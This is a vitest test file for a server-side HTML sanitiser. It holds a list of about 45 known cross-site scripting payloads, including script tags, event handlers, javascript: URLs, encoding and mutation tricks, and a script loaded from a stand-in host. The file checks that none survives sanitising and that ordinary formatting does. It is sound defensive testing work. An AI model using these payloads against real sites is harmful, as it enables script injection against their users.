import { describe, expect, it } from 'vitest';
import { sanitizeServerHtml } from './server-html-sanitiser';

// Known script-injection payloads; none may keep an executable part.
const PAYLOADS = [
  '<script>window.hacked=1</script>',
  '<SCRIPT SRC=http://evil.test/x.js></SCRIPT>',
  '<img src=x onerror="window.hacked=1">',
  '<IMG SRC="javascript:alert(1);">',
  '<IMG SRC=JaVaScRiPt:alert(1)>',
  '<img src="jav&#x09;ascript:alert(1)">',
  '<img src=&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)>',
  '<a href="javascript:alert(1)">tap</a>',
  '<a href=" javascript:alert(1)">tap</a>',
  '<a href="JAVASCRIPT:alert(1)">tap</a>',
  '<a href="vbscript:msgbox(1)">tap</a>',
  '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">tap</a>',
  '<a href="java\u0000script:alert(1)">tap</a>',
  '<svg onload="window.hacked=1"><circle r="5"/></svg>',
  '<svg><script>window.hacked=1</script></svg>',
  '<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>',
  '<svg><animate attributeName="href" values="javascript:alert(1)"/></svg>',
  '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>',
  '<body onload="window.hacked=1">',
  '<iframe src="javascript:alert(1)"></iframe>',
  '<iframe srcdoc="<script>alert(1)</script>"></iframe>',
  '<frameset><frame src="javascript:alert(1)"></frameset>',
  '<object data="javascript:alert(1)"></object>',
  '<embed src="javascript:alert(1)">',
  '<form action="javascript:alert(1)"><input type="submit"></form>',
  '<button formaction="javascript:alert(1)">go</button>',
  '<input onfocus="alert(1)" autofocus>',
  '<details open ontoggle="alert(1)">x</details>',
  '<video><source onerror="alert(1)"></video>',
  '<audio src=x onerror=alert(1)>',
  '<div style="background:url(javascript:alert(1))" onclick="alert(1)">x</div>',
  '<div onmouseover="alert(1)">hover</div>',
  '<marquee onstart="alert(1)">x</marquee>',
  '<base href="javascript:alert(1)//">',
  '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">',
  '<link rel="stylesheet" href="javascript:alert(1)">',
  '<isindex action="javascript:alert(1)" type="image">',
  '<table background="javascript:alert(1)"><tr><td>x</td></tr></table>',
  '<p title="</p><img src=x onerror=alert(1)>">x</p>',
  '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>',
  '"><script>alert(1)</script>',
  '<scr<script>ipt>alert(1)</script>',
  '<img """><script>alert(1)</script>">',
  '<a href="#" onclick="alert(1)">x</a>',
  '<template><script>alert(1)</script></template>',
  '<portal src="https://evil.test"></portal>',
];

const ACTIVE = new Set([
  'script',
  'iframe',
  'frame',
  'frameset',
  'object',
  'embed',
  'applet',
  'portal',
  'form',
  'input',
  'button',
  'textarea',
  'select',
  'base',
  'meta',
  'link',
]);
const ADDRESS_ATTRIBUTES = [
  'href',
  'src',
  'xlink:href',
  'action',
  'formaction',
  'data',
  'background',
];
const SCRIPT_SCHEME = /^\s*(javascript|vbscript|data:text\/html)/i;

const printable = (text: string) => [...text].filter((c) => c.charCodeAt(0) > 31).join('');

/** Every executable part left in sanitised markup. */
function activeParts(html: string): string[] {
  const template = document.createElement('template');
  template.innerHTML = html;
  const found: string[] = [];
  const visit = (root: ParentNode) => {
    for (const el of root.querySelectorAll('*')) {
      if (ACTIVE.has(el.localName)) found.push(`<${el.localName}>`);
      for (const attr of el.getAttributeNames()) {
        const value = el.getAttribute(attr) ?? '';
        if (attr.toLowerCase().startsWith('on')) found.push(`${el.localName}[${attr}]`);
        if (
          ADDRESS_ATTRIBUTES.includes(attr.toLowerCase()) &&
          SCRIPT_SCHEME.test(printable(value))
        ) {
          found.push(`${el.localName}[${attr}=${value}]`);
        }
        if (attr === 'style' && /javascript:|expression\(/i.test(value))
          found.push(`${el.localName}[style]`);
      }
      if (el instanceof HTMLTemplateElement) visit(el.content);
    }
  };
  visit(template.content);
  return found;
}

describe('sanitizeServerHtml', () => {
  it.each(PAYLOADS)('leaves nothing executable of %s', (payload) => {
    const clean = sanitizeServerHtml(`<p>before</p>${payload}<p>after</p>`);
    expect(activeParts(clean)).toEqual([]);
    expect(clean).toContain('before');
  });

  it('keeps ordinary formatting, inline styles, tables, links and pictures', () => {
    const html =
      '<h1>Title</h1><h3 style="color: rgb(200, 0, 0); text-align: center">Sub</h3>' +
      '<p><b>bold</b> <i>it</i> <u>under</u> <span style="font-size: 18px">big</span><br>line</p>' +
      '<ul><li>one</li></ul><ol><li>two</li></ol>' +
      '<table border="1"><thead><tr><th>H</th></tr></thead><tbody><tr><td>cell</td></tr></tbody></table>' +
      '<a href="https://example.test/page">link</a><img src="https://store/pic.png" alt="pic" width="120">';
    const template = document.createElement('template');
    template.innerHTML = sanitizeServerHtml(html);
    const kept = template.content;
    expect(
      ['h1', 'h3', 'b', 'i', 'u', 'br', 'ul', 'ol', 'li', 'table', 'th', 'td', 'a', 'img'].filter(
        (tag) => kept.querySelector(tag) === null,
      ),
    ).toEqual([]);
    expect(kept.querySelector('h3')!.getAttribute('style')).toBe(
      'color: rgb(200, 0, 0); text-align: center',
    );
    expect(kept.querySelector('span')!.getAttribute('style')).toBe('font-size: 18px');
    expect(kept.querySelector('a')!.getAttribute('href')).toBe('https://example.test/page');
    expect(kept.querySelector('img')!.getAttribute('src')).toBe('https://store/pic.png');
  });

  it.each([[''], [null], [undefined], [42 as unknown as string]])(
    'gives nothing for %j',
    (text) => {
      expect(sanitizeServerHtml(text)).toBe('');
    },
  );
});
